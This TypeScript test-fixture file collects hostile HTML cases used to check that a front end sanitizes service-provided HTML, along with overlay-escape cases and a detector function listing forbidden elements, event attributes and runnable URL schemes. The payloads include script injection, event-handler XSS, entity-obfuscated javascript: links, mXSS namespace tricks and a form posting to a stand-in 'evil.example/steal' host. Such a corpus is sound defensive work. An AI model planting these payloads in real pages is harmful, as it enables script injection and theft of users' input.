// The project's corpus of hostile HTML: each place that shows HTML from a service
// is mounted with these and checked with `dangersIn`. Add a case here, not in a
// test of one component, so that every place is held to it.

export interface HostileCase {
  name: string
  html: string
}

export const HOSTILE_HTML: HostileCase[] = [
  { name: 'script element', html: '<p>正文</p><script>window.__pwned = 1</script>' },
  { name: 'event handler on a picture', html: '<img src="x" onerror="window.__pwned = 1">' },
  { name: 'event handler on svg', html: '<svg onload="window.__pwned = 1"><circle r="1"/></svg>' },
  { name: 'javascript: link', html: '<a href="javascript:window.__pwned=1">点我</a>' },
  { name: 'javascript: link hidden by a tab and entities', html: '<a href="jav&#x09;ascript&colon;window.__pwned=1">点我</a>' },
  { name: 'svg link with xlink:href', html: '<svg><a xlink:href="javascript:window.__pwned=1"><text>点我</text></a></svg>' },
  { name: 'data: HTML link', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>' },
  { name: 'frame with srcdoc', html: '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>' },
  { name: 'frame to another site', html: '<iframe src="https://evil.example/"></iframe>' },
  { name: 'plugin elements', html: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">' },
  { name: 'form that posts elsewhere', html: '<form action="https://evil.example/steal"><input name="p"><button>提交</button></form>' },
  { name: 'button with formaction', html: '<button formaction="javascript:window.__pwned=1">提交</button>' },
  { name: 'style element restyling the page', html: '<style>body { display: none }</style><p>正文</p>' },
  { name: 'stylesheet link', html: '<link rel="stylesheet" href="https://evil.example/x.css">' },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.example/">' },
  { name: 'base element', html: '<base href="https://evil.example/"><a href="/x">链接</a>' },
  { name: 'link opening a new window', html: '<a href="https://example.com/" target="_blank">外部</a>' },
  { name: 'namespace confusion through math', html: '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">' },
  { name: 'noscript attribute breakout', html: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">' },
  { name: 'template holding a script', html: '<template><script>window.__pwned=1</script></template>' },
]

/** Content held to its box: it may cover nothing outside the box, and ordinary content is seen whole there. */
export interface BoxCase extends HostileCase {
  /** Ordinary content: every part of it is on screen in its box, or reached by scrolling there. */
  whole: boolean
}

const TERMS = Array.from({ length: 12 }, (_, index) => `\\frac{x_{${index + 1}}}{y_{${index + 1}}}`).join(' + ')
const CELLS = Array.from({ length: 16 }, (_, index) => `<td style="width: 150px">第${index + 1}栏</td>`).join('')

export const BOX_HTML: BoxCase[] = [
  { name: 'fixed overlay', html: '<div style="position:fixed;inset:0;z-index:2147483647;background:#f00">盖住</div>', whole: false },
  { name: 'absolute overlay beyond the box', html: '<div style="position:absolute;left:-3000px;top:-3000px;width:9000px;height:9000px;z-index:99999;background:#f00">盖住</div>', whole: false },
  { name: 'widget kit overlay class', html: '<div class="el-overlay"><div class="el-overlay-dialog">盖住</div></div>', whole: false },
  { name: 'popover', html: '<div popover="manual" style="display:block">盖住</div>', whole: false },
  { name: 'relative link', html: '<a href="/x">去别处</a>', whole: false },
  { name: 'link to a route of the program', html: '<a href="#/">回首页</a>', whole: false },
  { name: 'web link', html: '<p>见<a href="https://example.com/guide?from=content">外部资料</a></p>', whole: true },
  { name: 'wide formula', html: `<p>$$${TERMS}$$</p>`, whole: true },
  { name: 'wide formula placeholder', html: `<span class="math-render block-mode" data-raw="${TERMS}"></span>`, whole: true },
  { name: 'wide table', html: `<table border="1" style="border-collapse:collapse"><tbody><tr>${CELLS}</tr></tbody></table>`, whole: true },
  { name: 'wide picture', html: '<img alt="宽图" width="2400" height="300" style="background:#39c">', whole: true },
  { name: 'long line without a break', html: `<p>${'长'.repeat(10)}${'x'.repeat(400)}</p>`, whole: true },
]

const FORBIDDEN_ELEMENTS = new Set(['script', 'iframe', 'frame', 'frameset', 'object', 'embed', 'form', 'style', 'link', 'meta', 'base', 'template'])
const ADDRESS_ATTRIBUTES = new Set(['href', 'xlink:href', 'src', 'action', 'formaction', 'data'])
const FORBIDDEN_ATTRIBUTES = new Set(['srcdoc', 'target', 'formaction', 'ping', 'popover', 'popovertarget'])

function runnableAddress(value: string): boolean {
  const plain = value.replace(/[\u0000-\u0020]/g, '').toLowerCase()
  return plain.startsWith('javascript:') || plain.startsWith('vbscript:') || plain.startsWith('data:text/html')
}

/** What under `root` could run code, load a frame or plugin, post a form, open a window or the top layer, or restyle the page. */
export function dangersIn(root: ParentNode): string[] {
  const found: string[] = []
  for (const element of root.querySelectorAll('*')) {
    const name = element.localName.toLowerCase()
    if (FORBIDDEN_ELEMENTS.has(name)) found.push(`<${name}> element`)
    for (const attribute of element.attributes) {
      const attributeName = attribute.name.toLowerCase()
      if (attributeName.startsWith('on')) found.push(`${attributeName} on <${name}>`)
      if (FORBIDDEN_ATTRIBUTES.has(attributeName)) found.push(`${attributeName} on <${name}>`)
      if (ADDRESS_ATTRIBUTES.has(attributeName) && runnableAddress(attribute.value)) found.push(`${attributeName}="${attribute.value}" on <${name}>`)
    }
  }
  return found
}
